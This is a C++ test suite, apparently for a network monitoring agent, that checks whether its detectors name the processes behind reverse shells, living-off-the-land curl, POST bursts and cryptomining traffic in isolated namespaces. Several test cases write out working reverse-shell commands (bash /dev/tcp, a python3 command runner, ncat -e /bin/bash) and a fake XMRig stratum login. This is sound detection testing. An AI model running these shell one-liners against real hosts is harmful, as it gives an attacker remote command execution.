// The real agent in a network namespace of its own, a peer namespace beside it, and programs
// started in the agent's namespace while it runs: what the agent stores about them names the
// programs. Needs root; skipped otherwise.

#include <fcntl.h>
#include <netinet/in.h>
#include <sched.h>
#include <signal.h>
#include <sys/socket.h>
#include <unistd.h>

#include <atomic>
#include <cctype>
#include <chrono>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <memory>
#include <set>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>
#include <boost/asio/io_context.hpp>
#include <boost/asio/ip/tcp.hpp>
#include <boost/beast/core.hpp>
#include <boost/beast/http.hpp>
#include <fmt/format.h>

#include "db/sqlite.hpp"
#include "support/agent_process.hpp"
#include "support/child_process.hpp"
#include "support/feed_client.hpp"
#include "support/mmdb_writer.hpp"
#include "support/netns.hpp"
#include "support/netns_http.hpp"
#include "support/paths.hpp"
#include "support/wait.hpp"

namespace corvantide {
namespace {

using namespace std::chrono_literals;
namespace asio = boost::asio;
namespace http = boost::beast::http;

constexpr const char* kAgentAddress = "198.18.0.1";
constexpr const char* kPeerAddress = "198.18.0.2";

// The agent's namespace (198.18.0.1) and a peer's (198.18.0.2) joined by a veth pair. Offline: the
// agent's default route leads to the peer, which forwards nothing, so what the agent sends to the
// world goes unanswered, as on a dead network; otherwise it has no route beyond the pair and every
// download fails at once.
struct AgentAndPeer {
    explicit AgentAndPeer(bool offline) {
        const std::string id = std::to_string(::getpid());
        agent = "owA" + id;
        peer = "owB" + id;
        auto ip = [](std::vector<std::string> args) {
            args.insert(args.begin(), "ip");
            return test::run_program(args) == 0;
        };
        ok = ip({"netns", "add", agent}) && ip({"netns", "add", peer}) &&
             ip({"link", "add", "owX" + id, "netns", agent, "type", "veth", "peer", "name", "owY" + id, "netns",
                 peer}) &&
             ip({"-n", agent, "addr", "add", std::string(kAgentAddress) + "/24", "dev", "owX" + id}) &&
             ip({"-n", peer, "addr", "add", std::string(kPeerAddress) + "/24", "dev", "owY" + id}) &&
             ip({"-n", agent, "link", "set", "owX" + id, "up"}) && ip({"-n", peer, "link", "set", "owY" + id, "up"}) &&
             ip({"-n", agent, "link", "set", "lo", "up"}) &&
             test::run_program({"ip", "netns", "exec", peer, "sysctl", "-qw", "net.ipv4.ip_forward=0"}) == 0;
        if (ok && offline) ok = ip({"-n", agent, "route", "add", "default", "via", kPeerAddress});
    }
    ~AgentAndPeer() {
        test::run_program({"ip", "netns", "del", agent});
        test::run_program({"ip", "netns", "del", peer});
    }
    bool ok = false;
    std::string agent, peer;
};

// A TCP listener in the peer's namespace: each connection is read once, held for `hold`, answered
// with `reply` (when not empty) and closed by the peer. The hold is the peer's slowness the tests
// need (a client that waits for its answer), not a wait for anything.
class PeerListener {
public:
    PeerListener(const std::string& ns, std::uint16_t port, std::chrono::milliseconds hold, std::string reply)
        : hold_(hold), reply_(std::move(reply)) {
        test::run_in_named_netns(ns, [&] {
            fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
            const int on = 1;
            ::setsockopt(fd_, SOL_SOCKET, SO_REUSEADDR, &on, sizeof on);
            sockaddr_in a{};
            a.sin_family = AF_INET;
            a.sin_port = htons(port);
            a.sin_addr.s_addr = htonl(0xC6120002);  // 198.18.0.2
            if (::bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 || ::listen(fd_, 128) != 0) {
                ::close(fd_);
                fd_ = -1;
            }
        });
        if (fd_ >= 0) accepter_ = std::thread([this] { accept_all(); });
    }
    ~PeerListener() {
        stop_ = true;
        if (fd_ >= 0) ::shutdown(fd_, SHUT_RDWR);
        if (accepter_.joinable()) accepter_.join();
        for (auto& t : served_) t.join();
        if (fd_ >= 0) ::close(fd_);
    }
    bool ok() const { return fd_ >= 0; }

private:
    void accept_all() {
        while (!stop_) {
            const int c = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
            if (c < 0) return;
            served_.emplace_back([this, c] {
                char buf[4096];
                (void)::recv(c, buf, sizeof buf, 0);
                std::this_thread::sleep_for(hold_);
                if (!reply_.empty()) (void)::send(c, reply_.data(), reply_.size(), MSG_NOSIGNAL);
                ::close(c);
            });
        }
    }

    std::chrono::milliseconds hold_;
    std::string reply_;
    int fd_ = -1;
    std::atomic<bool> stop_{false};
    std::thread accepter_;
    std::vector<std::thread> served_;
};

// Runs a shell command line in the agent's namespace and waits for it.
int run_in(const std::string& ns, const std::string& command) {
    return test::run_program({"ip", "netns", "exec", ns, "/bin/sh", "-c", command});
}

std::vector<std::vector<std::string>> query(const std::filesystem::path& db_path, const std::string& sql) {
    std::vector<std::vector<std::string>> out;
    db::Connection::Options options;
    options.path = db_path.string();
    auto conn = db::Connection::open(options);
    if (!conn) return out;
    auto rows = (*conn)->fetch_all(sql);
    if (!rows) return out;
    for (const auto& r : *rows) {
        std::vector<std::string> row;
        for (std::size_t i = 0; i < r.size(); ++i) {
            const auto& v = r[i];
            if (auto t = v.as_text())
                row.push_back(*t);
            else if (auto n = v.as_int())
                row.push_back(std::to_string(*n));
            else
                row.emplace_back();
        }
        out.push_back(std::move(row));
    }
    return out;
}

// PUT of the analysis level through the agent's API, from inside its namespace.
bool set_analysis_level(const std::string& ns, const std::string& level) {
    int status = 0;
    test::run_in_named_netns(ns, [&] {
        asio::io_context io;
        asio::ip::tcp::socket s(io);
        boost::system::error_code ec;
        const bool listening = test::wait_until(
            [&] {
                s.close(ec);
                s.connect({asio::ip::make_address("127.0.0.1"), 7878}, ec);
                return !ec;
            },
            30s, 100ms);
        if (!listening) return;
        http::request<http::string_body> req{http::verb::put, "/api/config/analysis-level", 11};
        req.set(http::field::host, "127.0.0.1:7878");
        req.set(http::field::content_type, "application/json");
        req.body() = "{\"level\":\"" + level + "\"}";
        req.prepare_payload();
        http::write(s, req, ec);
        boost::beast::flat_buffer buf;
        http::response<http::string_body> res;
        http::read(s, buf, res, ec);
        if (!ec) status = res.result_int();
    });
    return status == 200;
}

// True once the process monitor has met this test's own process, which runs since before the agent:
// its first scan, which names every process already running, is done.
bool monitor_met_this_test(const std::string& ns) {
    const std::string pid = "\"pid\":" + std::to_string(::getpid());
    return test::wait_until(
        [&] {
            const auto reply = test::http_in_netns("/var/run/netns/" + ns, "GET", "/api/etw/recent", 10s);
            if (!reply || reply->status != 200) return false;
            for (auto at = reply->body.find(pid); at != std::string::npos; at = reply->body.find(pid, at + 1)) {
                const std::size_t after = at + pid.size();
                if (after == reply->body.size() || std::isdigit(static_cast<unsigned char>(reply->body[after])) == 0)
                    return true;
            }
            return false;
        },
        60s, 100ms);
}

// True while the agent `pid` has a UDP socket towards `resolver` port 53 in its namespace: a name
// lookup of a download that waits for an answer.
bool lookup_waiting(pid_t pid, std::uint32_t resolver) {
    // The kernel lists the remote address as the four bytes of the address in memory order, in hex.
    const std::string remote = fmt::format("{:08X}:0035", __builtin_bswap32(resolver));
    std::ifstream udp("/proc/" + std::to_string(pid) + "/net/udp");
    for (std::string line; std::getline(udp, line);) {
        std::istringstream fields(line);
        std::string slot, local, peer;
        if (fields >> slot >> local >> peer && peer == remote) return true;
    }
    return false;
}

// A DNS query for `name` as bash's printf writes it: every byte as a \x escape.
std::string dns_query_printf(const std::string& name) {
    std::string q("\x12\x34\x01\x00\x00\x01\x00\x00\x00\x00\x00\x00", 12);
    std::size_t start = 0;
    while (start <= name.size()) {
        const auto dot = name.find('.', start);
        const auto label = name.substr(start, dot == std::string::npos ? std::string::npos : dot - start);
        q.push_back(static_cast<char>(label.size()));
        q += label;
        if (dot == std::string::npos) break;
        start = dot + 1;
    }
    q += std::string("\x00\x00\x01\x00\x01", 5);
    std::string out;
    char hex[8];
    for (unsigned char c : q) {
        std::snprintf(hex, sizeof hex, "\\x%02x", c);
        out += hex;
    }
    return out;
}

bool needs_root(std::string& why) {
    if (::geteuid() != 0)
        why = "needs root (network namespaces, capture)";
    else if (::access("/usr/bin/ip", X_OK) != 0 || ::access("/usr/bin/unshare", X_OK) != 0)
        why = "needs ip and unshare";
    return why.empty();
}

// A scan sent after "Capture prête", while a download still waits out its name lookup, is analysed
// like any later one: the capture thread must not queue behind the downloads, and with several
// workers the line comes only once the fanout group is whole and takes frames. The GeoIP database
// and the newly-registered list are on disk, so start-up itself does not wait out a download; the
// ones it leaves to the background (the VPN lists, the feeds, the sync) do.
TEST(OwnersAgent, FirstScanAfterStartIsAlertedWhileDownloadsStillWait) {
    std::string why;
    if (!needs_root(why)) GTEST_SKIP() << why;
    for (const char* workers : {"1", "4"}) {
        SCOPED_TRACE(std::string("capture workers: ") + workers);
        AgentAndPeer net(true);
        if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
        test::TempDir dir;
        const auto resolv = dir.path() / "resolv.conf";
        std::ofstream(resolv) << "nameserver 192.0.2.53\n";  // routed to the peer, which drops it
        const auto geoip = dir.path() / "geoip";
        std::filesystem::create_directories(geoip);
        std::string error;
        ASSERT_TRUE(test::write_mmdb(
            geoip / "GeoLite2-City.mmdb", "GeoLite2-City",
            R"($tr->insert_network("81.2.69.0/24", {country=>{iso_code=>"GB",names=>{en=>"United Kingdom"}}});)",
            &error))
            << error;
        std::ofstream(geoip / "nrd-14day.txt") << "fresh-owner-test.example\n";
        test::AgentProcess agent(
            {dir.path(),
             {{"NO_COLOR", "1"}, {"CORVANTIDE_CAPTURE_WORKERS", workers}, {"CORVANTIDE_GEOIP_DIR", geoip.string()}},
             true,
             net.agent,
             resolv});
        ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
            << agent.stdout_text() << agent.stderr_text();
        ASSERT_TRUE(test::wait_until([&] { return lookup_waiting(agent.pid(), 0xC0000235); }, 30s, 5ms))
            << "no download was waiting for its name lookup\n"
            << agent.stdout_text();
        ASSERT_TRUE(test::run_in_named_netns(net.peer, [] {
            asio::io_context io;
            for (unsigned short port = 3000; port < 3016; ++port) {
                asio::ip::tcp::socket s(io);
                boost::system::error_code ec;
                s.connect({asio::ip::make_address(kAgentAddress), port}, ec);  // refused: a closed port
            }
        }));
        const bool alerted = agent.wait_for_output("Behavioral alert [port_scan/", 10s);
        EXPECT_TRUE(alerted) << "the first scan after start raised no alert\n" << agent.stdout_text();
        agent.kill();
    }
}

// New processes, each started while the agent runs and alive when the next socket-table reading
// comes, are named after their programs in what the agent stores, and the detectors keyed on
// names see them.
TEST(OwnersAgent, NewProcessesAreNamedAndTheirDetectorsFire) {
    std::string why;
    if (!needs_root(why)) GTEST_SKIP() << why;
    if (::access("/usr/bin/curl", X_OK) != 0 || ::access("/bin/bash", X_OK) != 0 ||
        ::access("/usr/bin/python3", X_OK) != 0)
        GTEST_SKIP() << "needs curl, bash and python3";
    AgentAndPeer net(false);
    if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
    test::TempDir dir;
    const auto tools = dir.path() / "tools dir";
    std::filesystem::create_directories(tools);
    const auto shell = tools / "bash.exe";
    std::filesystem::copy_file("/bin/bash", shell);
    // A resolver client named like a shell.
    const auto resolver_dir = dir.path() / "resolver dir";
    std::filesystem::create_directories(resolver_dir);
    const auto resolver = resolver_dir / "bash.exe";
    std::filesystem::copy_file(std::filesystem::canonical("/usr/bin/python3"), resolver);
    // A newly registered domain to look up, and no download of the list.
    const auto geoip = dir.path() / "geoip";
    std::filesystem::create_directories(geoip);
    std::ofstream(geoip / "nrd-14day.txt") << "fresh-owner-test.example\n";

    PeerListener shell_peer(net.peer, 6666, 2000ms, "");
    PeerListener web_peer(net.peer, 8080, 1000ms, "HTTP/1.0 200 OK\r\nContent-Length: 2\r\n\r\nok");
    ASSERT_TRUE(shell_peer.ok() && web_peer.ok());
    test::AgentProcess agent(
        {dir.path(), {{"NO_COLOR", "1"}, {"CORVANTIDE_GEOIP_DIR", geoip.string()}}, true, net.agent});
    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
        << agent.stdout_text() << agent.stderr_text();
    // Every packet reaches the sampled detectors (the POST burst among them).
    ASSERT_TRUE(set_analysis_level(net.agent, "high"));
    ASSERT_TRUE(monitor_met_this_test(net.agent)) << agent.stdout_text();

    const std::string quoted = "'" + shell.string() + "'";
    struct Case {
        const char* what;
        std::string command;
    };
    const Case cases[] = {
        // Connects and writes at once, then waits for its peer (builtins only: bash would exec a
        // last external command, and the socket would belong to that program).
        {"reverse shell", quoted + " -c 'exec 3<>/dev/tcp/198.18.0.2/6666; echo id >&3; read -t 3 -u 3 x; true'"},
        // 24 POSTs, each by a new curl that waits a second for its answer.
        {"POST burst",
         "for i in $(seq 24); do curl -s -o /dev/null --max-time 10 -d x http://198.18.0.2:8080/ & "
         "done; wait"},
        // A DNS query by a new program named like a shell, which waits a moment for an answer
        // that never comes.
        {"DNS by a shell", "'" + resolver.string() +
                               "' -c \"import socket\n"
                               "s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)\n"
                               "s.settimeout(2)\n"
                               "s.sendto(b'" +
                               dns_query_printf("fresh-owner-test.example") +
                               "', ('198.18.0.2', 53))\n"
                               "try:\n    s.recv(512)\nexcept OSError:\n    pass\n\""},
    };
    for (const Case& c : cases) EXPECT_EQ(run_in(net.agent, c.command), 0) << c.what;

    // A clean stop writes the flows still open.
    ::kill(agent.pid(), SIGTERM);
    ASSERT_EQ(agent.wait_exit(30s), std::optional<int>(0)) << agent.stdout_text() << agent.stderr_text();
    const auto db = dir.path() / "corvantide.db";

    const auto alerts = [&](const std::string& category) {
        return query(db, "SELECT process_name, severity FROM threat_alerts WHERE category = '" + category + "'");
    };
    const auto reverse = alerts("reverse_shell");
    ASSERT_FALSE(reverse.empty()) << "no reverse-shell alert\n" << agent.stdout_text();
    EXPECT_EQ(reverse.front()[0], "bash.exe");

    const auto http_alerts = alerts("http_anomaly");
    ASSERT_FALSE(http_alerts.empty()) << "no POST-burst alert\n" << agent.stdout_text();
    EXPECT_EQ(http_alerts.front()[0], "curl");
    const auto flows = query(db,
                             "SELECT process_name, COUNT(*) FROM connections WHERE dst_port = 8080 OR src_port = 8080 "
                             "GROUP BY process_name");
    ASSERT_EQ(flows.size(), 1u) << "flows of the curls are named after several owners";
    EXPECT_EQ(flows.front()[0], "curl");
    EXPECT_GE(std::stoi(flows.front()[1]), 24);

    const auto nrd = alerts("newly_registered_domain");
    ASSERT_FALSE(nrd.empty()) << "no alert for the newly registered domain\n" << agent.stdout_text();
    EXPECT_EQ(nrd.front()[0], "bash.exe");
    EXPECT_EQ(nrd.front()[1], "high") << "a shell's lookup of a new domain";

    EXPECT_TRUE(query(db, "SELECT process_name FROM app_stats WHERE process_name LIKE 'pid:%'").empty());
}

// A local port that one program used and closed, then another program took within the minute for
// another peer, is stored under the second program, not its former owner.
TEST(OwnersAgent, AReusedLocalPortIsNotNamedAfterItsFormerOwner) {
    std::string why;
    if (!needs_root(why)) GTEST_SKIP() << why;
    if (::access("/usr/bin/python3", X_OK) != 0) GTEST_SKIP() << "needs python3";
    AgentAndPeer net(false);
    if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
    test::TempDir dir;
    // Two programs of their own names.
    const auto first = dir.path() / "first-owner";
    const auto second = dir.path() / "second-owner";
    std::filesystem::copy_file(std::filesystem::canonical("/usr/bin/python3"), first);
    std::filesystem::copy_file(std::filesystem::canonical("/usr/bin/python3"), second);
    PeerListener peer_a(net.peer, 9100, 3000ms, "");
    PeerListener peer_b(net.peer, 9101, 3000ms, "");
    ASSERT_TRUE(peer_a.ok() && peer_b.ok());
    test::AgentProcess agent({dir.path(), {{"NO_COLOR", "1"}}, true, net.agent});
    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
        << agent.stdout_text() << agent.stderr_text();
    ASSERT_TRUE(monitor_met_this_test(net.agent)) << agent.stdout_text();

    test::FeedClient feed(net.agent);
    ASSERT_TRUE(test::wait_until([&] { return feed.connected(); }, 60s, 20ms)) << agent.stdout_text();

    // From local port 45000, alive until the agent has named its connection on the live feed, then
    // closed by a reset (no time-wait holds the port).
    const auto client = [&](const std::filesystem::path& program, int peer_port) {
        const auto go = dir.path() / ("close-" + std::to_string(peer_port));
        std::jthread run([&, go] {
            EXPECT_EQ(
                run_in(net.agent, "'" + program.string() +
                                      "' -c \"import os, socket, struct, time\n"
                                      "s = socket.socket()\n"
                                      "s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)\n"
                                      "s.bind(('198.18.0.1', 45000))\n"
                                      "s.connect(('198.18.0.2', " +
                                      std::to_string(peer_port) +
                                      "))\n"
                                      "s.sendall(b'x')\n"
                                      "while not os.path.exists('" +
                                      go.string() +
                                      "'): time.sleep(0.01)\n"
                                      "s.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack('ii', 1, 0))\n"
                                      "s.close()\n\""),
                0);
        });
        const std::string named = "\"process\":\"" + program.filename().string() + "\"";
        const std::string port = "\"dst_port\":" + std::to_string(peer_port);
        const bool seen = test::wait_until([&] { return feed.saw_all({named, port}); }, 30s, 20ms);
        std::ofstream(go) << "go\n";
        return seen;
    };
    ASSERT_TRUE(client(first, 9100)) << "the first program's connection was never announced\n" << agent.stdout_text();
    // A frame the port map does not know makes it read the tables again, now without the first
    // program; the frame is announced once that reading has named its owner (or found none).
    test::run_in_named_netns(net.peer, [] {
        asio::io_context io;
        asio::ip::tcp::socket s(io);
        boost::system::error_code ec;
        s.connect({asio::ip::make_address(kAgentAddress), 3999}, ec);
    });
    ASSERT_TRUE(test::wait_until([&] { return feed.saw("\"dst_port\":3999"); }, 30s, 20ms))
        << "the probe was never announced\n"
        << agent.stdout_text();
    ASSERT_TRUE(client(second, 9101)) << "the second program's connection was never announced\n" << agent.stdout_text();

    ::kill(agent.pid(), SIGTERM);
    ASSERT_EQ(agent.wait_exit(30s), std::optional<int>(0)) << agent.stdout_text() << agent.stderr_text();
    const auto db = dir.path() / "corvantide.db";
    const auto named = [&](int peer_port) {
        return query(db, "SELECT DISTINCT process_name FROM connections WHERE (src_port = 45000 AND dst_port = " +
                             std::to_string(peer_port) + ") OR (src_port = " + std::to_string(peer_port) +
                             " AND dst_port = 45000)");
    };
    const auto first_rows = named(9100);
    ASSERT_EQ(first_rows.size(), 1u);
    EXPECT_EQ(first_rows.front()[0], "first-owner");
    const auto second_rows = named(9101);
    ASSERT_EQ(second_rows.size(), 1u) << "the second program's flows carry several names";
    EXPECT_EQ(second_rows.front()[0], "second-owner");
}

// A TCP port that `address` answers on, reached from inside `ns` (the other side of the pair: the
// peer's loopback is down): true once a connection is taken.
bool answers(const std::string& ns, const char* address, unsigned short port) {
    return test::wait_until(
        [&] {
            bool taken = false;
            test::run_in_named_netns(ns, [&] {
                asio::io_context io;
                asio::ip::tcp::socket s(io);
                boost::system::error_code ec;
                s.connect({asio::ip::make_address(address), port}, ec);
                taken = !ec;
            });
            return taken;
        },
        30s, 20ms);
}

// A program started in a namespace, killed with its group when the test ends.
std::unique_ptr<test::ChildProcess> start_in(const std::string& ns, std::vector<std::string> argv) {
    argv.insert(argv.begin(), {"/usr/bin/ip", "netns", "exec", ns});
    return std::make_unique<test::ChildProcess>(std::move(argv));
}

std::multiset<std::string> joined(const std::vector<std::vector<std::string>>& rows) {
    std::multiset<std::string> out;
    for (const auto& row : rows) {
        std::string line;
        for (const auto& field : row) line += (line.empty() ? "" : "|") + field;
        out.insert(line);
    }
    return out;
}

// Reverse shells by the real programs, as a user meets them: bash's own /dev/tcp, a python3 that
// runs what its peer sends, and a copy of bash named bash.exe each give one critical alert named as
// the process is; curl to a public address is a system tool's use, once per address; ncat running
// bash on a mining port is that port's use, since ncat, not bash, connected.
TEST(OwnersAgent, RealShellsAndSystemToolsAreReportedAsTheyAreNamed) {
    std::string why;
    if (!needs_root(why)) GTEST_SKIP() << why;
    for (const char* tool : {"/usr/bin/curl", "/bin/bash", "/usr/bin/python3", "/usr/bin/ncat"})
        if (::access(tool, X_OK) != 0) GTEST_SKIP() << "needs " << tool;
    AgentAndPeer net(false);
    if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
    test::TempDir dir;
    const auto copy = dir.path() / "bash.exe";
    std::filesystem::copy_file("/bin/bash", copy);

    // Each shell's peer sends it one command and closes once the shell has spoken.
    PeerListener bash_peer(net.peer, 4445, 500ms, "id\nexit 0\n");
    PeerListener python_peer(net.peer, 6667, 500ms, "id\n");
    PeerListener copy_peer(net.peer, 6666, 500ms, "");
    PeerListener web_peer(net.peer, 8080, 0ms, "HTTP/1.0 200 OK\r\nContent-Length: 2\r\n\r\nok");
    // ncat's bash waits for a command that never comes, until ncat is stopped.
    PeerListener ncat_peer(net.peer, 4444, 0ms, "");
    ASSERT_TRUE(bash_peer.ok() && python_peer.ok() && copy_peer.ok() && web_peer.ok() && ncat_peer.ok());
    test::AgentProcess agent({dir.path(), {{"NO_COLOR", "1"}}, true, net.agent});
    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
        << agent.stdout_text() << agent.stderr_text();
    // Every packet reaches the sampled detectors, so the mining port's hits add up at once.
    ASSERT_TRUE(set_analysis_level(net.agent, "high"));

    struct Case {
        const char* what;
        std::string command;
    };
    const Case cases[] = {
        {"bash", "exec /bin/bash -c 'bash -i >& /dev/tcp/198.18.0.2/4445 0>&1' 2>/dev/null"},
        {"python3",
         "/usr/bin/python3 -c \"import socket, subprocess\n"
         "s = socket.create_connection(('198.18.0.2', 6667))\n"
         "s.sendall(b'ready\\n')\n"
         "try:\n"
         "    for line in s.makefile():\n"
         "        s.sendall(subprocess.run(line.split(), capture_output=True).stdout)\n"
         "except OSError:\n"
         "    pass\n\""},
        {"bash.exe",
         "'" + copy.string() + "' -c 'exec 3<>/dev/tcp/198.18.0.2/6666; echo id >&3; read -t 3 -u 3 x; true'"},
        {"curl twice",
         "curl -s -o /dev/null --max-time 10 http://198.18.0.2:8080/ && "
         "curl -s -o /dev/null --max-time 10 http://198.18.0.2:8080/"},
        {"ncat -e bash", "timeout 3 ncat -e /bin/bash 198.18.0.2 4444"},
    };
    // What each shell's peer does to it once it has closed is of no concern here: only its alerts are.
    for (const Case& c : cases) EXPECT_NE(run_in(net.agent, c.command), -1) << c.what;
    ASSERT_TRUE(agent.wait_for_output("Behavioral alert [cryptomining/high]", 10s)) << agent.stdout_text();

    ::kill(agent.pid(), SIGTERM);
    ASSERT_EQ(agent.wait_exit(30s), std::optional<int>(0)) << agent.stdout_text() << agent.stderr_text();
    const auto db = dir.path() / "corvantide.db";
    const auto alerts = [&](const std::string& category) {
        return joined(query(
            db, "SELECT process_name, severity, dst_port FROM threat_alerts WHERE category = '" + category + "'"));
    };
    EXPECT_EQ(alerts("reverse_shell"),
              (std::multiset<std::string>{"bash|critical|4445", "python3|critical|6667", "bash.exe|critical|6666"}))
        << agent.stdout_text();
    EXPECT_EQ(alerts("living_off_the_land"), std::multiset<std::string>{"curl|medium|8080"});
    EXPECT_EQ(joined(query(db, "SELECT process_name, threat_name FROM threat_alerts WHERE category = 'cryptomining'")),
              std::multiset<std::string>{"ncat|Cryptomining suspect: ncat -> 198.18.0.2:4444 (port:4444)"});
}

// A person's everyday traffic (a large download, package fetches from a mirror's pool, ssh both
// ways) carries mining words only by chance, in binary data and web paths: no mining alert. Pool
// talk in text still gives one at once: a stratum login to a pool port, and the word to any port,
// at the default analysis level.
TEST(OwnersAgent, OrdinaryTrafficNamesNoMiningButPoolTalkStillDoes) {
    std::string why;
    if (!needs_root(why)) GTEST_SKIP() << why;
    for (const char* tool : {"/usr/bin/curl", "/usr/bin/python3", "/usr/bin/ssh", "/usr/sbin/sshd",
                             "/usr/bin/ssh-keygen", "/usr/bin/ncat"})
        if (::access(tool, X_OK) != 0) GTEST_SKIP() << "needs " << tool;
    AgentAndPeer net(false);
    if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
    test::TempDir dir;

    // A mirror: one large random file and packages under debian/pool.
    const auto site = dir.path() / "site";
    const auto pool = site / "debian/pool/main/c/corvantide-test";
    std::filesystem::create_directories(pool);
    ASSERT_EQ(run_in(net.agent, "head -c 200M /dev/urandom > '" + (site / "big.iso").string() + "'"), 0);
    for (int i = 0; i < 40; ++i) {
        ASSERT_EQ(
            run_in(net.agent, "head -c 300K /dev/urandom > '" +
                                  (pool / ("corvantide-test_" + std::to_string(i) + "_amd64.deb")).string() + "'"),
            0);
    }
    auto mirror = start_in(net.peer, {"/usr/bin/python3", "-m", "http.server", "--bind", kPeerAddress, "--directory",
                                      site.string(), "80"});

    // An sshd on each side, with keys and settings of the test's own.
    const auto keys = dir.path() / "ssh";
    std::filesystem::create_directories(keys);
    const std::string k = keys.string();
    ASSERT_EQ(
        run_in(net.agent, "ssh-keygen -q -t ed25519 -N '' -f '" + k + "/host' && ssh-keygen -q -t ed25519 -N '' -f '" +
                              k + "/user' && cp '" + k + "/user.pub' '" + k + "/authorized_keys'"),
        0);
    std::ofstream(keys / "sshd_config") << "Port 2222\nHostKey " << k << "/host\nAuthorizedKeysFile " << k
                                        << "/authorized_keys\nPermitRootLogin yes\nPasswordAuthentication no\n"
                                           "UsePAM no\nStrictModes no\nPidFile none\n";
    std::filesystem::create_directories("/run/sshd");
    auto sshd_peer = start_in(net.peer, {"/usr/sbin/sshd", "-D", "-e", "-f", k + "/sshd_config"});
    auto sshd_agent = start_in(net.agent, {"/usr/sbin/sshd", "-D", "-e", "-f", k + "/sshd_config"});
    auto pool_sink = start_in(net.peer, {"/usr/bin/ncat", "-l", "-k", "--recv-only", kPeerAddress, "3333"});
    auto text_sink = start_in(net.peer, {"/usr/bin/ncat", "-l", "-k", "--recv-only", kPeerAddress, "9300"});
    ASSERT_TRUE(answers(net.agent, kPeerAddress, 80) && answers(net.agent, kPeerAddress, 2222) &&
                answers(net.peer, kAgentAddress, 2222) && answers(net.agent, kPeerAddress, 3333) &&
                answers(net.agent, kPeerAddress, 9300));

    test::AgentProcess agent({dir.path(), {{"NO_COLOR", "1"}}, true, net.agent});
    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
        << agent.stdout_text() << agent.stderr_text();
    // Every packet reaches the mining words' test, not one in ten.
    ASSERT_TRUE(set_analysis_level(net.agent, "high"));

    const std::string ssh =
        "ssh -q -F /dev/null -i '" + k +
        "/user' -p 2222 -o StrictHostKeyChecking=no -o UserKnownHostsFile=/dev/null -o BatchMode=yes ";
    const std::string everyday[] = {
        "curl -sf -o /dev/null http://198.18.0.2/big.iso",
        "for i in $(seq 0 39); do curl -sf -o /dev/null "
        "http://198.18.0.2/debian/pool/main/c/corvantide-test/corvantide-test_${i}_amd64.deb || exit 1; done",
        "head -c 8M /dev/urandom | " + ssh + "root@198.18.0.2 'cat > /dev/null'",
        ssh + "root@198.18.0.2 'head -c 8M /dev/urandom' > /dev/null",
    };
    for (const auto& command : everyday) EXPECT_EQ(run_in(net.agent, command), 0) << command;
    EXPECT_EQ(test::run_program({"ip", "netns", "exec", net.peer, "/bin/sh", "-c",
                                 "head -c 8M /dev/urandom | " + ssh + "root@198.18.0.1 'cat > /dev/null'"}),
              0);

    // The default level samples one packet in ten: lines sent three at a time, a hundred times.
    ASSERT_TRUE(set_analysis_level(net.agent, "medium"));
    const auto send_lines = [&](unsigned short port, const std::string& line) {
        return run_in(net.agent,
                      "/usr/bin/python3 -c \"import socket, time\n"
                      "s = socket.create_connection(('198.18.0.2', " +
                          std::to_string(port) +
                          "))\n"
                          "s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)\n"
                          "for i in range(100):\n"
                          "    for j in range(3):\n"
                          "        s.sendall(b'" +
                          line +
                          "\\n')\n"
                          "    time.sleep(0.005)\n\"");
    };
    EXPECT_EQ(send_lines(3333, R"({\"id\":1,\"method\":\"login\",\"params\":{\"login\":\"w\",\"pass\":\"x\",)"
                               R"(\"agent\":\"XMRig/6.21.0\"}})"),
              0);
    EXPECT_EQ(send_lines(9300, "STRATUM"), 0);
    ASSERT_TRUE(agent.wait_for_output("(payload:stratum)", 10s)) << agent.stdout_text();

    ::kill(agent.pid(), SIGTERM);
    ASSERT_EQ(agent.wait_exit(30s), std::optional<int>(0)) << agent.stdout_text() << agent.stderr_text();
    const auto db = dir.path() / "corvantide.db";
    // One alert per pool and peer: on the pool's port, the port's hits may add up to five before a
    // sampled packet shows the login, and the port's alert then stands for both.
    const auto mining = joined(
        query(db, "SELECT dst_port, threat_name FROM threat_alerts WHERE category = 'cryptomining'"));
    const std::multiset<std::string> by_login{
        "3333|Cryptomining suspect: python3 -> 198.18.0.2:3333 (payload:xmr)",
        "9300|Cryptomining suspect: python3 -> 198.18.0.2:9300 (payload:stratum)"};
    const std::multiset<std::string> by_port{"3333|Cryptomining suspect: python3 -> 198.18.0.2:3333 (port:3333)",
                                             "9300|Cryptomining suspect: python3 -> 198.18.0.2:9300 (payload:stratum)"};
    EXPECT_TRUE(mining == by_login || mining == by_port) << ::testing::PrintToString(mining) << agent.stdout_text();
    EXPECT_EQ(joined(query(db,
                           "SELECT category, process_name, dst_port FROM threat_alerts WHERE severity IN ('high', "
                           "'critical') AND dst_port NOT IN (3333, 9300)")),
              std::multiset<std::string>{})
        << "the everyday traffic raised high alerts (the pool client, a python3, is a shell on odd ports)";
}

// One process, one name, on the connect-time path and on the socket tables alike: a python3
// started through its link (its short name python3, its file python3.11), a program whose long name
// the kernel cut, and a query sent by a resolver's worker thread that has a name of its own.
TEST(OwnersAgent, EachProcessKeepsOneNameOnEveryPath) {
    std::string why;
    if (!needs_root(why)) GTEST_SKIP() << why;
    if (::access("/usr/bin/python3", X_OK) != 0 || ::access("/usr/bin/dig", X_OK) != 0 ||
        ::access("/usr/bin/ncat", X_OK) != 0)
        GTEST_SKIP() << "needs python3, dig and ncat";
    for (const char* ebpf : {"on", "off"}) {
